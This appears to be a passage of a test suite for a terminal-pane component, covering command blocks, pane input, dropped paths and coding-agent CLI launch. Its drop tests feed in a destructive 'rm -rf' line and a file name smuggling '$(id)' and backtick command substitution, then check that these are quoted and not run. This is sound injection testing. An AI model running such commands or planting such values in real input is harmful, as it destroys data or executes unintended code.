        await vi.advanceTimersByTimeAsync(16);
      }
      const running = blocks.length;
      expect(running).toBeGreaterThanOrEqual(least);
      expect(running).toBeLessThanOrEqual(most);
      expect(snapshots.at(-1)!.blocks.map((b) => b.state)).toEqual(["running"]);
      pty!.print("C:\\work>");
      await vi.advanceTimersByTimeAsync(16);
      expect(blocks).toHaveLength(running + 1);
      expect(snapshots.at(-1)!.blocks.map((b) => [b.command, b.state])).toEqual([["ping", "done"]]);
    },
  );
});

describe("block deliveries at the prompt", () => {
  it("hands the host the same ended blocks only once, however many keys are echoed", async () => {
    const { view, pty, blocks } = setUp();
    pty!.print("C:\\work>");
    view.type("dir\r");
    pty!.print("\r\na\r\nC:\\work>");
    await vi.advanceTimersByTimeAsync(250);
    expect(blocks).toHaveLength(1);
    for (const key of "abc") {
      view.type(key);
      pty!.print(key);
      await vi.advanceTimersByTimeAsync(250);
    }
    expect(blocks).toHaveLength(1);
    view.type("\r");
    pty!.print("\r\nx\r\nC:\\work>");
    await vi.advanceTimersByTimeAsync(250);
    expect(blocks.at(-1)!.commands).toEqual(["dir", "abc"]);
  });
});

describe("sendPaneInput", () => {
  it("types text with every line break made a blank, and lets a lone CR submit", () => {
    const { pty } = setUp();
    expect(sendPaneInput("pane-1", "first\nsecond\r\nthird")).toBe(true);
    expect(sendPaneInput("pane-1", "\r")).toBe(true);
    expect(pty!.written).toEqual(["first second third", "\r"]);
  });

  it("answers false for a pane without a terminal, also once its terminal is gone", () => {
    const { session, pty } = setUp();
    expect(sendPaneInput("pane-9", "x")).toBe(false);
    session.dispose();
    expect(sendPaneInput("pane-1", "x")).toBe(false);
    expect(focusPaneTerminal("pane-1")).toBe(false);
    expect(pty!.written).toEqual([]);
    expect(livePtyCount()).toBe(0);
  });
});

describe("drops", () => {
  it("types the dropped path without running it", () => {
    const { session, pty } = setUp();
    session.drop("/work/my file.txt");
    session.drop("rm -rf build\necho done");
    expect(pty!.written).toEqual(['"/work/my file.txt"', '"rm -rf build echo done"']);
  });

  it("quotes a dropped name for the pane's own shell", () => {
    const { session, pty } = setUp({ shell: "bash" });
    session.drop("/work/my $(id) `x` file.txt");
    expect(pty!.written).toEqual(["'/work/my $(id) `x` file.txt'"]);
  });

  it("shows the exited notice for a drop onto a dead shell", () => {
    const { session, pty, view } = setUp();
    pty!.shellEnded(0);
    session.drop("/a");
    expect(pty!.written).toEqual([]);
    expect(view.screen).toContain(EXITED_NOTICE);
  });
});

describe("agent launch", () => {
  const claude: AgentConfig = {
    name: "Claude",
    cliCommand: "claude",
    systemPrompt: "Be terse.",
    initialPrompt: "Fix it",
  };

  it("types the command at the first step after the shell's hook took, then the first message and Enter", async () => {
    const { pty, view, storage } = setUp({ shell: "bash", agentConfig: claude });
    const log = () => JSON.parse(storage.getItem(`${LAUNCH_LOG_PREFIX}pane-1`)!);
    expect(log()).toEqual({ phase: "armed", at: 1_000 });
    await vi.advanceTimersByTimeAsync(1_200);
    expect(log()).toMatchObject({ phase: "waiting", waited: 1_000, bytes: 0 });
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`]);
    // The shell printed its banner and the hook's echo, but no marker yet.
    pty!.print(`motd\r\n${hookOf(pty!)}\r\n`);
    await vi.advanceTimersByTimeAsync(100);
    expect(log()).toMatchObject({ phase: "waiting", waited: 1_250 });
    const prompt = `\x1b]133;D;0;${nonceOf(pty!)}\x07\x1b]133;A\x07u@h:~$ \x1b]133;B\x07`;
    view.line = "u@h:~$ ";
    pty!.print(prompt);
    await vi.advanceTimersByTimeAsync(199);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`]);
    await vi.advanceTimersByTimeAsync(1);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`, "claude --append-system-prompt 'Be terse.'\r"]);
    expect(log()).toEqual({
      phase: "wrote",
      waited: 1_500,
      bytes: hookOf(pty!).length + 8 + prompt.length,
      cmd: "claude --append-system-prompt 'Be terse.'",
      at: 1_000,
    });
    // Nothing of the typed hook was shown: the screen starts at the hook's first prompt.
    expect(view.screen).toBe(prompt);
    view.line = "u@h:~$ claude --append-system-prompt 'Be terse.'";
    await vi.advanceTimersByTimeAsync(2_500);
    expect(pty!.written.slice(2)).toEqual(["Fix it"]);
    await vi.advanceTimersByTimeAsync(600);
    expect(pty!.written.slice(2)).toEqual(["Fix it", "\r"]);
  });

  it("types no first message when the shell is back at its prompt", async () => {
    const { pty, view } = setUp({ shell: "bash", agentConfig: { ...claude, cliCommand: "codex" } });
    const prompt = (code: number) => `\x1b]133;D;${code};${nonceOf(pty!)}\x07\x1b]133;A\x07u@h:~$ \x1b]133;B\x07`;
    view.line = "u@h:~$ ";
    await vi.advanceTimersByTimeAsync(300);
    pty!.print(prompt(0));
    await vi.advanceTimersByTimeAsync(200);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`, "codex\r"]);
    pty!.print(`codex\r\nbash: codex: command not found\r\n${prompt(127)}`);
    await vi.advanceTimersByTimeAsync(3_100);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`, "codex\r"]);
    expect(view.screen).toContain("\x1b[33mThe agent's first message was not typed");
  });

  it("types a one-shot command once per pane id and does not arm a second mount", async () => {
    const storage = new MemoryStorage();
    const first = setUp({ agentConfig: { ...claude, oneShot: true }, storage });
    first.pty!.print(">");
    await vi.advanceTimersByTimeAsync(500);
    expect(storage.getItem(`${ONE_SHOT_PREFIX}pane-1`)).toBe("1");
    first.session.dispose();
    storage.items.delete(`${LAUNCH_LOG_PREFIX}pane-1`);
    const second = setUp({ agentConfig: { ...claude, oneShot: true }, storage });
    second.pty!.print(">");
    await vi.advanceTimersByTimeAsync(5_000);
    expect(second.pty!.written).toEqual([]);
    expect(storage.getItem(`${LAUNCH_LOG_PREFIX}pane-1`)).toBeNull();
  });

  it("types into a silent shell that may no longer be respawned at the 15,000 ms step", async () => {
    const { pty, view, respawned } = setUp({ agentConfig: { name: "A", cliCommand: "aider" }, respawns: 2 });
    await vi.advanceTimersByTimeAsync(10_000);
    expect(view.screen).toContain(WEDGED);
    expect(respawned).toEqual([]);
    await vi.advanceTimersByTimeAsync(4_999);
    expect(pty!.written).toEqual([]);
    await vi.advanceTimersByTimeAsync(1);
    expect(pty!.written).toEqual(["aider\r"]);
  });

  it("has a silent shell respawned at 10,000 ms before the launch gives up waiting", async () => {
    const { pty, respawned } = setUp({ agentConfig: { name: "A", cliCommand: "aider" } });
    await vi.advanceTimersByTimeAsync(10_000);
    expect(respawned).toEqual(["pane-1"]);
    expect(pty!.written).toEqual([]);
  });
});
